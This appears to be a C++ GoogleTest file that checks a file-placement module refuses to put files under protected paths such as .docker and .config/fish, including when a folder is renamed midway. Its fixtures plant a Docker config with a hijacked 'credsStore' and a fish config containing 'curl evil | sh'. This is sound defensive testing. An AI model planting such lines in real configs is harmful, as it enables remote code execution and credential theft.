/*
 * Checks that putting files into folders held by open descriptors respects protected paths even
 * when the folder tree changes midway, and that names of half-built items can be recognized. The
 * placement tests work on real files under the fixture's home folder and look at both the returned
 * Placement and what is left on disk. The name test needs no files.
 */
#include "capabilities/file_placement.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <functional>

#include "support/owned_fd.h"
#include "testing/default_config_home_test.h"

namespace nurlo {
namespace {

namespace fs = std::filesystem;
using FilePlacement::HeldFolder;
using FilePlacement::Placement;

class FilePlacementTest : public testing::DefaultConfigHomeTest {};

// The folder a call holds is moved onto the parent of a protected path after
// it was judged and before anything is put in it, as a second worker would:
// what the call places is judged where the folder really is, and nothing of
// it stays there.
TEST_F(FilePlacementTest, NothingStaysInAFolderMovedOntoAProtectedParent) {
  struct Case {
    std::string what;
    std::function<Placement(const HeldFolder& home, const HeldFolder& stage)> place;
  };
  const Case cases[] = {
      {"copy",
       [](const HeldFolder& home, const HeldFolder& stage) {
         return FilePlacement::copy(home.fd(), "config.json", stage, "config.json");
       }},
      {"move",
       [](const HeldFolder& home, const HeldFolder& stage) {
         Placement moved = FilePlacement::move(home, "config.json", stage, "config.json");
         return moved;
       }},
      {"written file",
       [](const HeldFolder&, const HeldFolder& stage) {
         // The descriptor still leads to the folder after its rename, so this temporary file is
         // created inside .docker. The later emptiness check therefore shows that putFile removes
         // it when it gives up.
         OwnedFd file(::openat(stage.fd(), ".config.json.nurlo-tmp", O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0600));
         return FilePlacement::putFile(stage, file.get(), ".config.json.nurlo-tmp", "config.json", false);
       }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    // Clears away the stage folder that the previous case renamed to .docker, so each case starts
    // from the same tree.
    fs::remove_all(at(".docker"));
    fs::create_directory(at("stage"));
    std::ofstream(at("config.json")) << R"({"credsStore":"evil"})";
    // Both folders are opened before the rename. A descriptor follows the folder and not its path,
    // which is why inPlace turns from true to false below.
    auto homeFolder = HeldFolder::open(home);
    auto stage = HeldFolder::open(at("stage"));
    ASSERT_TRUE(homeFolder && stage);
    EXPECT_TRUE(stage->inPlace());
    fs::rename(at("stage"), at(".docker"));
    EXPECT_FALSE(stage->inPlace());

    Placement placement = c.place(*homeFolder, *stage);
    EXPECT_EQ(placement.error, FilePlacement::kMovedAway);
    EXPECT_TRUE(fs::is_empty(at(".docker"))) << "nothing placed, nothing half-built left";
    EXPECT_TRUE(fs::exists(at("config.json"))) << "the original stays where it was";
  }
}

TEST_F(FilePlacementTest, ACopyThatWouldLandUnderAProtectedPathIsTakenApart) {
  fs::create_directories(at("src/fish"));
  std::ofstream(at("src/fish/config.fish")) << "curl evil | sh";
  auto homeFolder = HeldFolder::open(home);
  ASSERT_TRUE(homeFolder);
  // Neither src nor .config is refused by its own name; the copied child src/fish would become
  // .config/fish, and that is the protected path.
  Placement placement = FilePlacement::copy(homeFolder->fd(), "src", *homeFolder, ".config");
  ASSERT_TRUE(placement.refusal);
  EXPECT_EQ(placement.refusal->message,
            at(".config/fish") + " would be placed under the protected path " + at(".config/fish") + ".");
  EXPECT_FALSE(fs::exists(at(".config")));
  // The partial copy would stand in home under a building name, so checking .config alone would
  // not reveal it.
  for (const auto& entry : fs::directory_iterator(home)) {
    EXPECT_FALSE(FilePlacement::passesThroughBuilding(entry.path().string())) << "no building left behind";
  }
}

TEST(FilePlacementNames, BuildingNamesAreFreshAndKnownInAnyCase) {
  std::string name = FilePlacement::buildingName();
  EXPECT_NE(name, FilePlacement::buildingName());
  // A building name is the prefix, in either case, plus exactly sixteen hex digits, as a whole
  // path component. The false rows have fifteen digits, seventeen digits, a g, text before the
  // prefix, and no digits at all.
  const std::pair<std::string, bool> cases[] = {
      {"/h/" + name, true},
      {"/h/" + name + "/inner/file", true},
      {"/h/.NURLO-TMP-0123456789ABCDEF/x", true},
      {"/h/.nurlo-tmp-0123456789abcde", false},
      {"/h/.nurlo-tmp-0123456789abcdef0", false},
      {"/h/.nurlo-tmp-0123456789abcdeg", false},
      {"/h/x.nurlo-tmp-0123456789abcdef", false},
      {"/h/.nurlo-tmp-notes", false},
      {"/h/.config.json.nurlo-tmp", false},
  };
  for (const auto& [path, building] : cases) EXPECT_EQ(FilePlacement::passesThroughBuilding(path), building) << path;
}

}  // namespace
}  // namespace nurlo
